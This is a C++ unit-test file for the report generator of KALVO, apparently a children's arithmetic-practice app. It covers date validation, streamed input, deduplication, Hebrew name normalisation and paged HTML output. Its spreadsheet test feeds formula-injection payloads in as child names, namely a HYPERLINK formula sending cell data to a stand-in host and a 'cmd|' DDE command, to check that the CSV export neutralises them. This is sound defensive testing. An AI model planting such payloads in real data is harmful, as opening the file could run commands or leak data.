// SPDX-FileCopyrightText: 2026 The KALVO developers
// SPDX-License-Identifier: GPL-3.0-or-later
// The report's one driver, as the page's module drives it: the records
// handed over a piece at a time, a period that cannot be refused, a file
// that is no record skipped, and the day the marks for no practice count
// back from.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <fstream>
#include <sstream>
#include <string>
#include <string_view>
#include <vector>

#include "record/answer_line.h"
#include "report/make.h"

namespace {

using report::Format;
using report::Options;
using report::Report;

const std::string kRecord =
    std::string(platform::record::kHeader) +
    "2026-12-20\t16:02:11\tdana\taddition-practice\tup-to-9\t4+4=\t8\t8\tright\t3.0\n"
    "2026-12-23\t16:02:11\tdana\taddition-practice\tup-to-9\t4+5=\t9\t7\twrong\t4.0\n";

// The report of kRecord, handed over in pieces of `piece` bytes.
std::string text_of(const Options& options, std::size_t piece = 7) {
  Report r;
  std::string error;
  EXPECT_TRUE(r.start(options, 1, error)) << error;
  r.begin("dana.tsv");
  for (std::size_t at = 0; at < kRecord.size(); at += piece) r.feed(kRecord.substr(at, piece));
  EXPECT_TRUE(r.end());
  EXPECT_EQ(r.records(), 1);
  return r.output(Format::kText);
}

TEST(ReportMake, APeriodThatCannotBeIsRefused) {
  struct Case {
    const char *from, *to, *why;
  };
  const Case cases[] = {
      {"2026-12-24", "2026-12-20", "--from 2026-12-24 is after --to 2026-12-20"},
      {"2026-02-30", "", "--from 2026-02-30"},
      {"", "2026-13-01", "--to 2026-13-01"},
  };
  for (const Case& c : cases) {
    Report r;
    Options o;
    o.from = c.from;
    o.to = c.to;
    std::string error;
    EXPECT_FALSE(r.start(o, 1, error)) << c.why;
    EXPECT_EQ(error, c.why);
  }
}

TEST(ReportMake, TheMarksCountBackFromTodayOrTheLastDayRecorded) {
  Options o;
  // Without today and an end of the period, from the last day recorded.
  EXPECT_NE(text_of(o).find("in the 7 days up to 2026-12-23"), std::string::npos) << text_of(o);
  o.today = "2027-01-03";
  EXPECT_NE(text_of(o).find("in the 7 days up to 2027-01-03"), std::string::npos);
  o.to = "2026-12-21";
  EXPECT_NE(text_of(o).find("in the 7 days up to 2026-12-21"), std::string::npos);
  // However the pieces fall, the report is the same.
  EXPECT_EQ(text_of(o, 1), text_of(o, 1 << 16));
}

TEST(ReportMake, AFileThatIsNoRecordIsSkippedWithWhy) {
  Report r;
  std::string error;
  ASSERT_TRUE(r.start(Options{}, 2, error));
  r.begin("notes.txt");
  r.feed("shopping: milk\n");
  EXPECT_FALSE(r.wants_more());
  EXPECT_FALSE(r.end());
  r.begin("newer.tsv");
  r.feed("# kalvo answers, format 2\n");
  EXPECT_FALSE(r.end());
  ASSERT_EQ(r.skipped().size(), 2u);
  EXPECT_EQ(r.skipped()[0].name, "notes.txt");
  EXPECT_EQ(r.skipped()[0].why, "not a KALVO record of answers");
  EXPECT_EQ(r.skipped()[1].why, "a record in a newer format than this KALVO reads");
  EXPECT_EQ(r.records(), 0);
}

// The report of records handed over whole, each as a file of its own.
std::string report_of(const std::vector<std::string>& files, Format format) {
  Report r;
  std::string error;
  EXPECT_TRUE(r.start(Options{}, static_cast<int>(files.size()), error)) << error;
  for (const std::string& f : files) {
    r.begin("f.tsv");
    r.feed(f);
    r.end();
  }
  return r.output(format);
}

// A line that many files share counts once, however many they are; a line
// that one file holds twice counts twice.
TEST(ReportMake, ALineManyFilesShareCountsOnce) {
  const std::string one =
      std::string(platform::record::kHeader) +
      "2026-12-20\t16:02:11\tdana\taddition-practice\tup-to-9\t4+4=\t8\t8\tright\t3.0\n";
  const std::string text = report_of(std::vector<std::string>(300, one), Format::kText);
  EXPECT_NE(text.find("300 files read, 1 answer; 299 lines that two files share counted once"),
            std::string::npos)
      << text;
  const std::string twice = one + one.substr(platform::record::kHeader.size());
  EXPECT_NE(report_of(std::vector<std::string>(300, twice), Format::kText)
                .find("300 files read, 2 answers; 598 lines"),
            std::string::npos);
}

// A line of an early file counts once in a later one however many files of
// other children come between (here, as many as bring the files' count
// round to the second file's again), twice in one file as ever.
TEST(ReportMake, ALineOfAnEarlyFileCountsOnceHoweverManyFilesComeBetween) {
  const std::string header(platform::record::kHeader);
  auto line = [](const char* child, const char* exercise) {
    return std::string("2026-12-20\t16:02:11\t") + child + "\taddition-practice\tup-to-9\t" +
           exercise + "\t8\t8\tright\t3.0\n";
  };
  std::vector<std::string> files{header + line("dana", "4+4=") + line("dana", "4+4="),
                                 header + line("dana", "5+3=")};
  files.insert(files.end(), 253, header + line("yoav", "2+6="));
  files.push_back(header + line("dana", "5+3=") + line("dana", "5+3=") + line("dana", "4+4="));
  const std::string text = report_of(files, Format::kText);
  EXPECT_NE(text.find("256 files read, 4 answers; 255 lines that two files share counted once"),
            std::string::npos)
      << text;
}

// A child's name that a spreadsheet would take for a formula is text in the
// spreadsheet, however it goes on; a number stays a number.
TEST(ReportMake, NoCellOfTheSpreadsheetIsAFormula) {
  struct Case {
    const char *name, *cell;
  };
  const Case cases[] = {
      {"=1+HYPERLINK(\"http://x/\"&B1;\"open\")",
       "\"'=1+HYPERLINK(\"\"http://x/\"\"&B1;\"\"open\"\")\""},
      {"=1+cmd|' /C calc'!A0", "'=1+cmd|' /C calc'!A0"},
      {"-1+1", "'-1+1"},
      {"+1+1", "'+1+1"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"=A1", "'=A1"},
      {"-5", "-5"},
      {"+2.5", "+2.5"},
      {"dana-1", "dana-1"},
  };
  for (const Case& c : cases) {
    const std::string record = std::string(platform::record::kHeader) + "2026-12-20\t16:02:11\t" +
                               c.name + "\taddition-practice\tup-to-9\t4+4=\t8\t8\tright\t3.0\n";
    const std::string csv = report_of({record}, Format::kCsv);
    EXPECT_NE(csv.find("\r\n" + std::string(c.cell) + ",,,1,100,"), std::string::npos)
        << c.name << "\n"
        << csv;
  }
}

// Names drawn alike, typed apart (a dagesh before or after its vowel, as
// one character with its letter, a direction mark or a joiner), are one
// child's, in every file, and one child's answers when one is asked for.
TEST(ReportMake, NamesDrawnAlikeAreOneChild) {
  std::string record(platform::record::kHeader);
  for (const char* name :
       {"\u05D3\u05BC\u05B8\u05E0\u05B8\u05D4", "\u05D3\u05B8\u05BC\u05E0\u05B8\u05D4",
        "\uFB33\u05B8\u05E0\u05B8\u05D4", "\u05D3\u05E0\u05D4", "\u05D3\u05E0\u05D4\u200F",
        "\u05D3\u200D\u05E0\u05D4"})
    record += std::string("2026-12-20\t16:02:11\t") + name +
              "\taddition-practice\tup-to-9\t4+4=\t8\t8\tright\t3.0\n";
  const std::string csv = report_of({record}, Format::kCsv);
  EXPECT_NE(csv.find("\r\n\u05D3\u05B8\u05BC\u05E0\u05B8\u05D4,,,3,100,"), std::string::npos)
      << csv;
  EXPECT_NE(csv.find("\r\n\u05D3\u05E0\u05D4,,,3,100,"), std::string::npos) << csv;
  EXPECT_EQ(std::count(csv.begin(), csv.end(), '\n'), 3) << csv;  // the column names, two children
  Report r;
  Options o;
  o.child = "\u200F\u05D3\u05E0\u05D4";
  std::string error;
  ASSERT_TRUE(r.start(o, 1, error));
  r.begin("f.tsv");
  r.feed(record);
  r.end();
  EXPECT_NE(r.output(Format::kCsv).find("\u05D3\u05E0\u05D4,,,3,100,"), std::string::npos);
}

// Lines the recorder never writes are damaged, counted and skipped, and
// none stops the report (a raw NUL among them): every format is whole.
TEST(ReportMake, HostileLinesAreCountedAsDamagedAndStopNothing) {
  std::ifstream in(std::string(KALVO_TEST_FIXTURES) + "/record/hostile.tsv", std::ios::binary);
  std::stringstream bytes;
  bytes << in.rdbuf();
  const std::string text = report_of({bytes.str()}, Format::kText);
  EXPECT_NE(text.find("1 file read, 10 answers; 37 damaged lines skipped\n"), std::string::npos)
      << text;
  for (Format f : {Format::kText, Format::kHtml, Format::kCsv}) {
    const std::string out = report_of({bytes.str()}, f);
    for (unsigned char c : out)
      EXPECT_TRUE(c >= 0x20 || c == '\n' || c == '\r') << static_cast<int>(c);
    EXPECT_NE(out.find("noa"), std::string::npos);
  }
  EXPECT_TRUE(report_of({bytes.str()}, Format::kHtml).ends_with("</html>\n"));
}

// A long page is handed on in pieces of bounded size as it is made, never
// held whole, and the pieces are the page.
TEST(ReportMake, ALongPageComesInPieces) {
  std::string record(platform::record::kHeader);
  char line[160];
  // A page grows with the class: a hundred children.
  for (int child = 1; child <= 100; ++child)
    for (int day = 1; day <= 28; ++day) {
      std::snprintf(line, sizeof line,
                    "2026-02-%02d\t10:00:00\tchild %d\taddition-practice\tup-to-9\t4+4=\t8\t9\t"
                    "wrong\t3.0\n",
                    day, child);
      record += line;
    }
  Report r;
  std::string error;
  ASSERT_TRUE(r.start(Options{}, 1, error)) << error;
  r.begin("class.tsv");
  r.feed(record);
  ASSERT_TRUE(r.end());
  std::vector<std::string> pieces;
  r.write(Format::kHtml, [&](std::string_view piece) { pieces.emplace_back(piece); });
  const std::string page = r.output(Format::kHtml);
  EXPECT_GT(pieces.size(), 2u) << page.size() << " bytes";
  std::string joined;
  for (const std::string& piece : pieces) {
    EXPECT_LT(piece.size(), std::size_t{1} << 17);
    joined += piece;
  }
  EXPECT_EQ(joined, page);
  EXPECT_NE(page.find("</html>"), std::string::npos);
}

}  // namespace
